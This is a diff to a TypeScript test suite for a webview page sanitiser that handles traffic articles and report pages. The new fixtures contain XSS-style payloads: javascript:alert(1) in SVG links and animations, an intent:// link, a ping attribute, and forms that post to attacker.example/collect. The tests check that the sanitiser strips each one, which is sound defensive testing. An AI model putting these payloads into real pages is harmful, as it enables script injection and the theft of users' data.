@@ -3,7 +3,7 @@
  */
 import { articleDocument } from 'info/traffic/article';
 import { ownSiteOnly, textPageOnly } from 'ui/webview/navigationPolicies';
-import { preparePage } from 'ui/webview/pageNavigations';
+import { ownPageAttribute, ownPageTapScript, preparePage } from 'ui/webview/pageNavigations';
 import { hostileArticle, hostileReportPage } from 'sandbox/hostile/content';
 
 const origin = 'http://localhost:8787';
@@ -27,6 +27,8 @@ describe('a hostile article prepared for the browser', () => {
     ['web page', 'https://example.org/bora'],
     ['mail', 'mailto:info@velaris.example'],
     ['telephone', 'tel:+385215550401'],
+    ['mail with copies', 'mailto:info@velaris.example'],
+    ['telephone with extras', 'tel:+385215550401'],
   ])('opens its %s link in a new tab, without telling who sent it there', (kind, href) => {
     expect(linkOf(page, `a[data-kind="${kind}"]`)).toEqual({ href, target: '_blank', rel: 'noopener noreferrer' });
   });
@@ -81,5 +83,57 @@ describe('a hostile report page fetched for the browser', () => {
 
   it('keeps a jump within the page on the page itself, not on the base', () => {
     expect(linkOf(page, '[data-hostile="fragment"]').href).toBe('about:srcdoc#details');
+  });
+});
+
+describe('every element of an article that carries an address', () => {
+  const article = `
+    <svg><a xlink:href="https://attacker.example/svg" data-case="svg-xlink-web"><text>web</text></a></svg>
+    <svg><a xlink:href="javascript:alert(1)" data-case="svg-xlink-script"><text>script</text></a></svg>
+    <svg><a href="intent://scan/#Intent;end" data-case="svg-href-intent"><text>intent</text></a></svg>
+    <svg><a data-case="svg-animated"><set attributeName="href" to="javascript:alert(1)"/><animate attributeName="xlink:href" values="https://attacker.example"/><text>animated</text></a></svg>
+    <a href="https://example.org/bora" ping="https://attacker.example/ping" data-case="ping">ping</a>
+    <form action="https://attacker.example/collect"><button formaction="https://attacker.example/post" data-case="formaction">Send</button></form>`;
+  const page = parsed(preparePage(articleDocument(article), { address: 'about:blank', decide: textPageOnly }));
+  const element = (name: string) => {
+    const found = page.querySelector(`[data-case="${name}"]`);
+    if (!found) throw new Error(`No ${name}`);
+    return found;
+  };
+  const addressOf = (name: string) => ({
+    href: element(name).getAttribute('href'),
+    xlink: element(name).getAttributeNS('http://www.w3.org/1999/xlink', 'href'),
+    target: element(name).getAttribute('target'),
+  });
+
+  it.each<[string, { href: string | null; xlink: null; target: string | null }]>([
+    ['svg-xlink-web', { href: 'https://attacker.example/svg', xlink: null, target: '_blank' }],
+    ['svg-xlink-script', { href: null, xlink: null, target: null }],
+    ['svg-href-intent', { href: null, xlink: null, target: null }],
+  ])('decides an SVG link (%s) as any other link', (name, decided) => {
+    expect(addressOf(name)).toEqual(decided);
+  });
+
+  it('drops SVG animations that would set a link address, pings and buttons that post elsewhere', () => {
+    expect(element('svg-animated').querySelectorAll('set, animate')).toHaveLength(0);
+    expect(element('ping').getAttribute('ping')).toBeNull();
+    expect(page.querySelector('[data-case="formaction"]')).toBeNull();
+  });
+});
+
+describe('a fetched report page that runs scripts', () => {
+  const address = `${origin}/rest/2.8/TrafficReportExt?token=t&id=12&returnHtmlOnly=true`;
+  const page = parsed(preparePage(hostileReportPage(origin), { address, decide: ownSiteOnly(address), fetched: true }));
+
+  it("marks its links to the site's own pages for the view to show, and no other", () => {
+    const marked = Array.from(page.querySelectorAll(`[${ownPageAttribute}]`)).map((link) =>
+      link.getAttribute('data-hostile'),
+    );
+    expect(marked).toEqual(['own-page']);
+  });
+
+  it("reports a tap on such a link before the page's own scripts run", () => {
+    const scripts = Array.from(page.querySelectorAll('script')).map((script) => script.textContent);
+    expect(scripts[0]).toBe(ownPageTapScript);
   });
 });
